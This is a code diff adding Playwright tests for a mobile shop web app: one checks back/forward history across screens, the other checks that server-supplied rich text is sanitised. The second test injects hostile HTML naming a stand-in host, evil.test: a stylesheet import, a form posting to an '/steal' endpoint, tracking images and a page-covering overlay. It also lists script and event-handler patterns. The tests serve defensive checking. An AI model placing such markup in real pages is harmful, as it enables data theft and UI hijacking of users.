@@ -89,6 +89,39 @@ describe('navigation', () => {
   })
 })
 
+describe('browser history', () => {
+  it('the first screen takes over the page\'s entry: one back per screen, forward brings it back', async () => {
+    const { context, page } = await phone(browser)
+    await page.goto('about:blank')
+    await openLoaded(page, base + '/h5/3.html')
+    const entries = () => page.evaluate(() => history.length)
+    expect(await entries()).toBe(2)
+    const ad = page.locator('.dp-guanggao__close')
+    if (await ad.isVisible().catch(() => false)) await ad.click()
+    const card = top(page).locator('.dp-block [data-id="2"]').first()
+    await card.scrollIntoViewIfNeeded()
+    await card.locator('img').first().click()
+    await expect.poll(() => topRoute(page)).toBe('/pages/shop/product')
+    expect(await entries()).toBe(3)
+
+    await page.goBack()
+    await expect.poll(() => topRoute(page)).toBe('/pages/index/index')
+    expect(page.url()).toMatch(/#\/pages\/index\/index$/)
+    await page.goForward()
+    await expect.poll(() => topRoute(page)).toBe('/pages/shop/product')
+    await loadedScreen(page).waitFor()
+    expect(page.url()).toMatch(/#\/pages\/shop\/product\?id=2$/)
+    expect(await page.locator('.screen-frame').count()).toBe(2)
+
+    await page.goBack()
+    await expect.poll(() => topRoute(page)).toBe('/pages/index/index')
+    // one more press leaves the site
+    await page.goBack()
+    await expect.poll(() => page.url()).toBe('about:blank')
+    await context.close()
+  })
+})
+
 // Every frame the host draws, as it was when it appeared: a member-only screen hands over to the
 // login screen as soon as its reply arrives, so its bar must be read the moment it is drawn.
 const RECORD_FRAMES = () => {
@@ -189,6 +222,61 @@ describe('server HTML', () => {
     const html = await page.locator('.dp-block[data-temp="richtext"]').innerHTML()
     expect(html).not.toMatch(/onclick|onerror|onload|javascript:|<script|<iframe/i)
     expect(errors).toEqual([])
+    await context.close()
+  })
+
+  it('cannot navigate, submit, restyle the app or fetch from another host; its links use the router', async () => {
+    const { context, page } = await phone(browser)
+    const foreign: string[] = []
+    page.on('request', (r) => {
+      const u = new URL(r.url())
+      if (u.protocol.startsWith('http') && u.origin !== base) foreign.push(r.url())
+    })
+    await page.route(
+      (url) => url.pathname === '/' && url.search.includes('ApiIndex/index'),
+      async (route) => {
+        const res = await route.fetch()
+        const body = await res.json()
+        body.pagecontent = [
+          {
+            id: 'x',
+            temp: 'richtext',
+            params: { bgcolor: 'url(//evil.test/box.png)' },
+            data: [],
+            content:
+              '<style>@import url(https://evil.test/x.css); body { display: none }</style>' +
+              '<form id="f" action="https://evil.test/steal"><input name="q" value="1"><button id="go" type="submit">提交</button></form>' +
+              '<p id="rt" style="color: rgb(200, 0, 0); background: url(//evil.test/bg.png)">满199减30</p>' +
+              '<table background="//evil.test/t.png" bgcolor="url(//evil.test/c)"><tr><td>规则</td></tr></table>' +
+              '<img src="https://evil.test/pixel.png"><img id="own" src="/static/img/logo.svg" alt="">' +
+              '<div id="cover" style="position: fixed; inset: 0; z-index: 99999; background: rgba(255, 0, 0, 0.3)"></div>' +
+              '<img src="/static/img/logo.svg" usemap="#m" width="60" height="60"><map name="m"><area id="hot" shape="rect" coords="0,0,60,60" href="/pages/shop/product?id=2"></map>',
+          },
+        ]
+        body.guanggaopic = ''
+        await route.fulfill({ response: res, json: body })
+      },
+    )
+    await openLoaded(page, base + '/h5/3.html')
+    const block = page.locator('.dp-block[data-temp="richtext"]')
+    await block.locator('#rt').waitFor()
+    await expect.poll(() => block.locator('#own').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
+    expect(await block.locator('form, input, button, style').count()).toBe(0)
+    expect(await block.locator('#rt').evaluate((el) => getComputedStyle(el).color)).toBe('rgb(200, 0, 0)')
+    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
+    // an element placed fixed over everything stays inside the text's own box
+    const box = (await block.boundingBox())!
+    const cover = (await block.locator('#cover').boundingBox())!
+    expect(cover.y).toBeGreaterThanOrEqual(box.y - 1)
+    expect(cover.height).toBeLessThanOrEqual(box.height + 1)
+    const tabbar = (await top(page).locator('.van-tabbar').boundingBox())!
+    const under = await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.van-tabbar'), [tabbar.x + 20, tabbar.y + tabbar.height / 2])
+    expect(under).toBe(true)
+
+    await block.locator('#hot').dispatchEvent('click')
+    await expect.poll(() => topRoute(page)).toBe('/pages/shop/product')
+    expect(new URL(page.url()).origin).toBe(base)
+    expect(foreign).toEqual([])
     await context.close()
   })
 })
